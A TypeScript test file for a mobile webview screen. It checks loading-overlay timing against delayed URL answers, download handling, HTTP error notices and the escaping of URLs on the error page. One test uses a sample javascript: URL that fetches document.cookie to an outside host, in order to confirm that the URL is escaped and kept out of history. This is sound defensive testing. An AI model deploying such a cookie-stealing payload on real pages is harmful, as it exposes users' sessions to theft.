/*
 * Sends page events to a mounted screen and checks the overlay, the refresh indicator, the log,
 * the error page and the HTTP notices. Much of it turns on timing: a progress report asks the
 * controller for its current URL, and the answer may come before or after other load events. The
 * overlay shows when that answer differs from the recorded URL, so the tests hold answers back and
 * release them at a chosen moment.
 */
import assert from 'node:assert/strict';
import { describe, test } from 'node:test';
import { homeUrl } from '../../src/app/config.ts';
import type { WebResourceRequest } from '../../src/platform/index.ts';
import { settle } from '../fakes/deferred.ts';
import { mountScreen, type ScreenHarness } from '../fakes/screen.ts';

const home = new URL(homeUrl);
const next = new URL('page2', homeUrl);
const loading = { kind: 'loading', status: 'Mohon tunggu...' };

/** Sends a progress report and answers its current-URL question once `before` has run. */
async function progressAnsweredAfter(
  h: ScreenHarness,
  value: number,
  answer: URL | null,
  before: () => void = () => {},
): Promise<void> {
  // Must be set before the event, so the question it raises is queued instead of answered. It is
  // not switched off again, so later questions in the same test wait too.
  h.controller.holdUrlAnswers = true;
  h.events.onProgressChanged(h.controller, value);
  // Runs while the question is still open, which is the window in which another event can change
  // the recorded URL.
  before();
  // Releases the oldest waiting answer, and does nothing if the report raised no question.
  h.controller.urlAnswers.shift()?.resolve(answer);
  await settle();
}

describe('loading overlay driven by progress', () => {
  test('the first reports, before any load started, show the overlay', async () => {
    const h = await mountScreen();
    await progressAnsweredAfter(h, 10, home);
    assert.deepEqual(h.platform.overlay.showing, loading);
    // No answer is released here, so progress 100 must hide the overlay without waiting for one.
    h.events.onProgressChanged(h.controller, 100);
    await settle();
    assert.equal(h.platform.overlay.showing, null);
  });

  test('an answer arriving after the load-started event compares with the new URL', async () => {
    const h = await mountScreen();
    h.events.onLoadStop(h.controller, home);
    // The question is asked while home is recorded, but next is recorded by the time the answer
    // arrives. The comparison has to use the value at that later moment, or the overlay would
    // flash.
    await progressAnsweredAfter(h, 10, next, () => h.events.onLoadStart(h.controller, next));
    assert.equal(h.platform.overlay.calls.length, 0, 'the load started meanwhile recorded it');
    assert.equal(h.state().currentUrl, next.href);
  });

  test('an answer arriving before the load-started event shows the overlay', async () => {
    const h = await mountScreen();
    h.events.onLoadStop(h.controller, home);
    // The same answer with home still recorded differs from it, so the overlay shows.
    await progressAnsweredAfter(h, 10, next);
    assert.deepEqual(h.platform.overlay.showing, loading);
    h.events.onLoadStart(h.controller, next);
    // Next is now recorded and matches the answer, and the overlay is already up, so the call
    // count stays at 1.
    await progressAnsweredAfter(h, 60, next);
    assert.equal(h.platform.overlay.calls.length, 1, 'shown once, not again while showing');
    h.events.onLoadStop(h.controller, next);
    assert.equal(h.platform.overlay.showing, null);
  });

  test('a reload of the recorded URL, and an absent answer', async () => {
    const h = await mountScreen();
    h.events.onLoadStop(h.controller, home);
    h.events.onLoadStart(h.controller, home);
    // The answer equals the recorded URL, so reloading a page shows no overlay.
    await progressAnsweredAfter(h, 30, home);
    assert.equal(h.platform.overlay.calls.length, 0);
    await progressAnsweredAfter(h, 50, null);
    assert.deepEqual(h.platform.overlay.showing, loading, 'no URL counts as another URL');
  });

  test('progress 100 and load stopped end the refresh indicator; events are logged', async () => {
    const h = await mountScreen();
    const refresh = h.platform.webView.pullToRefreshControllers[0];
    h.events.onLoadStart(h.controller, null);
    h.events.onUpdateVisitedHistory(h.controller, next, false);
    h.events.onProgressChanged(h.controller, 100);
    h.events.onLoadStop(h.controller, next);
    await settle();
    // One end comes from progress 100 and one from the load stopping. Ending it twice is expected.
    assert.equal(refresh?.endRefreshingCount, 2);
    // The creation line also starts with "on" and is written while mounting, so it is left out by
    // name.
    assert.deepEqual(
      h.platform.log.lines.filter((line) => line.startsWith('on') && line !== 'onWebViewCreated'),
      [
        'onLoadStart null',
        `onUpdateVisitedHistory ${next.href}`,
        'onProgressChanged 100',
        `onLoadStop ${next.href}`,
      ],
    );
  });
});

describe('a load that becomes a download', () => {
  const file = new URL('files/report.txt', homeUrl);
  const download = {
    url: file,
    userAgent: null,
    contentDisposition: 'attachment; filename=report.txt',
    mimeType: 'text/plain',
    contentLength: 5,
    suggestedFilename: 'report.txt',
    textEncoding: null,
  };

  // The engine may name the file or the page it still shows in the stop; either way the
  // controller names the page on screen once the load has ended.
  for (const stopNames of [file, home]) {
    test(`ends with no overlay or band, three times over (stop names ${stopNames.pathname})`, async () => {
      const h = await mountScreen();
      h.events.onLoadStop(h.controller, home);
      // Repeating the click shows that each round leaves the state as it found it. A file URL
      // still recorded after the first would surface in a later one.
      for (let click = 1; click <= 3; click++) {
        h.events.onLoadStart(h.controller, file);
        await progressAnsweredAfter(h, 10, file);
        // The stop event runs before the answer, so the answer naming home arrives after the load
        // has ended. It must not count as a new page and raise the overlay.
        await progressAnsweredAfter(h, 100, home, () =>
          h.events.onLoadStop(h.controller, stopNames),
        );
        h.events.onDownloadStartRequest(h.controller, download);
        await settle();
        assert.equal(h.platform.overlay.showing, null, `click ${click}: no overlay`);
        assert.equal(h.view().band, null, `click ${click}: no band`);
        assert.equal(h.state().isLoading, false);
      }
      assert.equal(h.platform.overlay.calls.length, 0, 'the overlay never showed');
      assert.equal(h.platform.downloads.enqueued.length, 3);
    });
  }
});

describe('load and HTTP errors', () => {
  // The URL parser turns the angle brackets of the query into %3C and %3E but keeps the apostrophe
  // and the ampersand, so those two are left for the HTML escaping.
  const failedUrl = new URL("https://example.com/a'b?x=1&y=<z>");
  const mainFrame: WebResourceRequest = { url: failedUrl, isForMainFrame: true };
  const subframe: WebResourceRequest = { url: failedUrl, isForMainFrame: false };

  test('a failed main-frame load is replaced by the error page, in the failed URL', async () => {
    const h = await mountScreen();
    h.events.onReceivedError(h.controller, mainFrame, {
      type: 'HOST_LOOKUP',
      description: 'net::ERR_NAME_NOT_RESOLVED <b>',
    });
    await settle();
    const [load] = h.controller.loadDataCalls;
    assert.ok(load);
    assert.equal(load.mimeType, 'text/html');
    assert.equal(load.encoding, 'utf8');
    // Strict equality on objects compares identity, so the very URL object from the request must
    // be passed on, not a copy parsed again.
    assert.equal(load.baseUrl, failedUrl);
    assert.equal(load.historyUrl, failedUrl);
    assert.ok(load.data.includes('<style>.game{}</style>'));
    assert.ok(load.data.includes('<div class="game"></div>'));
    assert.ok(
      load.data.includes(
        '<strong>https://example.com/a&#39;b?x=1&amp;y=%3Cz%3E</strong> because:</p>',
      ),
    );
    assert.ok(load.data.includes('<p>net::ERR_NAME_NOT_RESOLVED &lt;b&gt;</p>'));
    assert.equal(h.platform.webView.pullToRefreshControllers[0]?.endRefreshingCount, 1);
  });

  test('a failed javascript: URL is shown escaped on a blank-origin page with no history entry', async () => {
    const h = await mountScreen();
    const script = new URL("javascript:fetch('https://other.test/?'+document.cookie)");
    h.events.onReceivedError(
      h.controller,
      { url: script, isForMainFrame: true },
      { type: 'UNKNOWN', description: 'Redirection to URL with a scheme that is not HTTP(S)' },
    );
    await settle();
    const [load] = h.controller.loadDataCalls;
    assert.ok(load);
    // A script URL must not become the base or the history entry of the page, though it still
    // appears there as text.
    assert.equal(load.baseUrl.href, 'about:blank');
    assert.equal(load.historyUrl, null);
    assert.ok(
      load.data.includes(
        `<strong>javascript:fetch(&#39;https://other.test/?&#39;+document.cookie)</strong>`,
      ),
    );
  });

  test('subframe failures only end the refresh indicator', async () => {
    const h = await mountScreen();
    h.events.onReceivedError(h.controller, subframe, { type: 'x', description: 'y' });
    h.events.onReceivedHttpError(h.controller, subframe, { statusCode: 404, reasonPhrase: null });
    await settle();
    assert.equal(h.controller.loadDataCalls.length, 0);
    assert.equal(h.platform.ui.snackBars.length, 0);
    // One end for each of the two failures, although neither replaces the page nor shows a notice.
    assert.equal(h.platform.webView.pullToRefreshControllers[0]?.endRefreshingCount, 2);
  });

  test('a main-frame HTTP error shows a four-second notice', async () => {
    const h = await mountScreen();
    h.events.onReceivedHttpError(h.controller, mainFrame, {
      statusCode: 404,
      reasonPhrase: 'Not Found',
    });
    h.events.onReceivedHttpError(h.controller, mainFrame, { statusCode: 500, reasonPhrase: null });
    // Checked without settling, so both notices must be raised within the handlers. A null reason
    // leaves a trailing space after the status, which the second text includes.
    assert.deepEqual(h.platform.ui.snackBars, [
      {
        text: `HTTP error for URL: ${failedUrl.href} with Status: 404 Not Found`,
        durationMs: 4000,
      },
      { text: `HTTP error for URL: ${failedUrl.href} with Status: 500 `, durationMs: 4000 },
    ]);
  });

  test('an error page that cannot be built is logged and leaves the page as it was', async () => {
    const h = await mountScreen();
    // Fails while the page's parts are being gathered, before anything is handed to the
    // controller, so the load list must stay empty.
    h.platform.webView.offlineGameCss = () => Promise.reject(new Error('assets missing'));
    h.events.onReceivedError(h.controller, mainFrame, { type: 'x', description: 'y' });
    await settle();
    assert.equal(h.controller.loadDataCalls.length, 0);
    assert.equal(h.platform.log.lines.at(-1), 'Unhandled Exception: assets missing');
  });
});

test('fullscreen turns the screen to landscape and back', async () => {
  const h = await mountScreen();
  h.events.onEnterFullscreen(h.controller);
  h.events.onExitFullscreen(h.controller);
  await settle();
  // Leaving fullscreen asks for portrait explicitly, and the two requests must arrive in the order
  // of the events.
  assert.deepEqual(h.platform.orientation.requests, ['landscape', 'portrait']);
});
